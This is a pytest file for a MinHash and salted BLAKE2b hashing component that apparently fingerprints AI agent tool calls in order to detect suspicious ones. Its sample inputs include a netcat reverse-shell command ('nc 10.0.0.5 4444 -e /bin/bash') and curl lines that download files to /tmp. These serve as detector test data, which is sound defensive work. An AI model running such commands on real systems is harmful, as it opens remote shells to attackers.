"""Structural tool-call learning: MinHash signatures and their salted BLAKE2b kernels."""

import hashlib
import json
import random
import re

import pytest

from velquora_tessaron_selfhost._engine.analyzers import call_contour_memory as ccm
from velquora_tessaron_selfhost._engine.analyzers.call_contour_memory import (
    MinHasher,
    StructuralToolCallLearner,
    normalize_tool_call,
    shingles,
)

from reference import call_contour_memory as plain
from reference.call_contour_memory import TOP_BIT

from .support import REVERSE_SHELL


@pytest.mark.parametrize("text", ["a", "cmd= nc", "< IP > < PORT >", "", "é ☃ 𝄞", "x" * 300])
def test_one_shingle_signature_is_the_salted_blake2b_per_slot(text):
    expected = []
    for slot in range(64):
        value = plain.slot_hash(text, slot)
        expected.append(value if value < TOP_BIT else TOP_BIT)
    assert MinHasher().signature({text}) == tuple(expected)


# Texts around the 128-byte block: BLAKE2b keeps the last block back for the
# final compression, so lengths at and past a block edge take different paths.
HASHED_TEXTS = [
    "", "\0", " ", "a", "cmd= nc < IP > < PORT >", "é", "☃ 𝄞 日本語", "\U0010ffff",
    "x" * 127, "x" * 128, "x" * 129, "x" * 127 + "é", "é" * 64, "𝄞" * 33,
    "ab" * 200, "\x00\xff" * 300,
]


@pytest.mark.parametrize("text", HASHED_TEXTS)
def test_every_slot_hash_is_hashlibs(text):
    assert MinHasher().signature({text}) == plain.signature([text])


def hashlib_digests(data, first_slot, count):
    return [int.from_bytes(hashlib.blake2b(data, digest_size=8,
                                           salt=slot.to_bytes(16, "little")).digest(), "little")
            for slot in range(first_slot, first_slot + count)]


KERNELS = ccm._blake2b_kernels()
# Every length around the first three 128-byte block edges: BLAKE2b keeps the
# last block back for the final compression, so these take different paths.
EDGE_LENGTHS = sorted({0, 1, 2, 7, 8, 9, 63, 64, 65, 1000}
                      | {edge + step for edge in (127, 255, 383) for step in range(3)})


def test_the_portable_kernel_is_always_there_and_the_widest_is_used():
    assert KERNELS[0] == "portable"
    data = b"cmd= nc"
    assert MinHasher(8).signature(["cmd= nc"]) == tuple(
        min(value, TOP_BIT) for value in ccm._salted_blake2b(data, 0, 8, KERNELS[-1]))
    with pytest.raises(ValueError):
        ccm._salted_blake2b(data, 0, 8, "neon-on-x86")


@pytest.mark.parametrize("kernel", KERNELS)
def test_every_kernel_is_hashlib_on_block_edges_and_random_input(kernel):
    rng = random.Random(26)
    for length in EDGE_LENGTHS:
        data = bytes(rng.getrandbits(8) for _ in range(length))
        # counts that fill the vector lanes exactly, leave a partial pass, or use one lane
        for first_slot, count in ((0, 64), (5, 11), (65530, 6), (251, 1)):
            assert ccm._salted_blake2b(data, first_slot, count, kernel) == \
                hashlib_digests(data, first_slot, count), (length, first_slot, count)
    for _ in range(40):
        data = rng.randbytes(rng.randint(0, 600))
        first_slot = rng.randrange(65536 - 64)
        assert ccm._salted_blake2b(data, first_slot, 64, kernel) == \
            hashlib_digests(data, first_slot, 64)


@pytest.mark.parametrize("kernel", KERNELS)
def test_every_kernel_is_hashlib_on_every_length_of_two_blocks(kernel):
    # Short messages take code that leaves out the words of the block past
    # their end, so every length up to two blocks is checked, with no zero
    # bytes that could hide a word wrongly left out.
    rng = random.Random(2026)
    for length in range(257):
        data = bytes(rng.randint(1, 255) for _ in range(length))
        for first_slot, count in ((0, 16), (65519, 17)):
            assert ccm._salted_blake2b(data, first_slot, count, kernel) == \
                hashlib_digests(data, first_slot, count), (length, first_slot, count)


def test_salts_past_the_first_byte_are_hashlibs():
    assert MinHasher(65536).signature(["cmd= nc"]) == plain.signature(["cmd= nc"], 65536)


@pytest.mark.parametrize("call", [
    REVERSE_SHELL,
    ("http_request", {"url": "https://example.org/a?b=1", "method": "GET", "body": "é" * 90}),
    ("deploy", {f"arg{index}": f"curl 10.0.0.{index}:80{index} -o /tmp/f{index}" for index in range(50)}),
])
def test_signature_of_a_call_is_the_hashlib_reference(call):
    shingle_set = shingles(normalize_tool_call(*call))
    for num_perm in (1, 7, 64, 300):
        assert MinHasher(num_perm).signature(shingle_set) == plain.signature(shingle_set, num_perm)


def test_lone_surrogates_hash_as_their_surrogatepass_bytes():
    surrogate_shingles = shingles(normalize_tool_call("t", "A\udc80B  x \ud83d\ude00 \ud800"))
    with_surrogates = [t for t in surrogate_shingles if re.search("[\ud800-\udfff]", t)]
    assert len(with_surrogates) > 3
    for text in with_surrogates:
        assert MinHasher().signature([text]) == plain.signature([text])
    assert MinHasher().signature(surrogate_shingles) == plain.signature(surrogate_shingles)
    # a surrogate pair stays two code points: it hashes as two three-byte forms, not as the
    # four bytes of the character it would stand for
    assert MinHasher().signature(["\ud83d\ude00"]) != MinHasher().signature(["\U0001f600"])


@pytest.mark.slow
def test_signatures_agree_across_threads():
    from concurrent.futures import ThreadPoolExecutor

    # sizes on both sides of the point where hashing lets go of the interpreter lock
    sets = [shingles(" ".join(f"w{index}.{token}" for token in range(index))) for index in range(1, 40)]
    hasher = MinHasher()
    expected = [hasher.signature(shingle_set) for shingle_set in sets]
    with ThreadPoolExecutor(max_workers=4) as pool:
        assert list(pool.map(hasher.signature, sets * 4)) == expected * 4


def test_signature_ignores_order_and_repeats():
    texts = ["a", "b c", "d e f", "g"]
    hasher = MinHasher(16)
    assert hasher.signature(texts) == hasher.signature(list(reversed(texts)) + texts)
    assert hasher.signature(set(texts)) == hasher.signature(iter(texts))
    assert MinHasher().signature(set()) == (0,) * 64
    assert MinHasher(0).signature({"a"}) == ()
    assert MinHasher(3).signature(None) == (0, 0, 0)  # false, as `if not shs` of a host def reads it


def test_signature_errors():
    with pytest.raises(AttributeError):
        MinHasher().signature([b"bytes have no encode"])
    with pytest.raises(OverflowError):
        MinHasher(65537).signature({"a"})
    assert MinHasher(65537).signature(set()) == (0,) * 65537


@pytest.mark.parametrize("a, b, expected", [
    ((1, 2, 3, 4), (1, 2, 3, 4), 1.0),
    ((1, 2, 3, 4), (1, 9, 3, 9), 0.5),
    ((), (1, 2, 3, 4), 0.0),
    ((), (), 0.0),
    ((0, 0, 0, 0), (0, 0, 0, 0), 1.0),
    ((1, 2), (1, 2, 3, 4), 0.5),
    ([1, 2, 3, 4], (1, 2, 3, 5), 0.75),
    # loaded slots are compared as the host compares them, aliases included
    ((2**64 + 5, -1, TOP_BIT, 7), (5, 2**64 - 1, -TOP_BIT, 7), 0.25),
    ((True, 5.0, 2**70, 3), (1, 5, 2**70, "3"), 0.75),
    (None, (1, 2, 3, 4), 0.0),
    ((1, 2, 3, 4), None, 0.0),
])
def test_jaccard(a, b, expected):
    assert MinHasher(4).jaccard(a, b) == expected


def test_jaccard_of_a_tuple_that_overstates_its_length_is_an_error_not_a_crash():
    class Overstated(tuple):
        def __len__(self):
            return 10**6

    with pytest.raises(IndexError):
        MinHasher(4).jaccard(Overstated((1, 2)), Overstated((1, 2)))


def test_signature_is_the_same_in_another_process(run_python):
    code = ("from velquora_tessaron_selfhost._engine.analyzers import call_contour_memory as c;"
            "l = c.StructuralToolCallLearner(seed_baseline=False);"
            "print(list(l._mh('run_shell', {'cmd': 'nc 10.0.0.5 4444 -e /bin/bash'})[1]))")
    learner = StructuralToolCallLearner(seed_baseline=False)
    here = list(learner._mh("run_shell", {"cmd": "nc 10.0.0.5 4444 -e /bin/bash"})[1])
    for hash_seed in ("0", "12345"):
        there = run_python(code, env={"PYTHONHASHSEED": hash_seed}, check=True)
        assert json.loads(there.stdout) == here
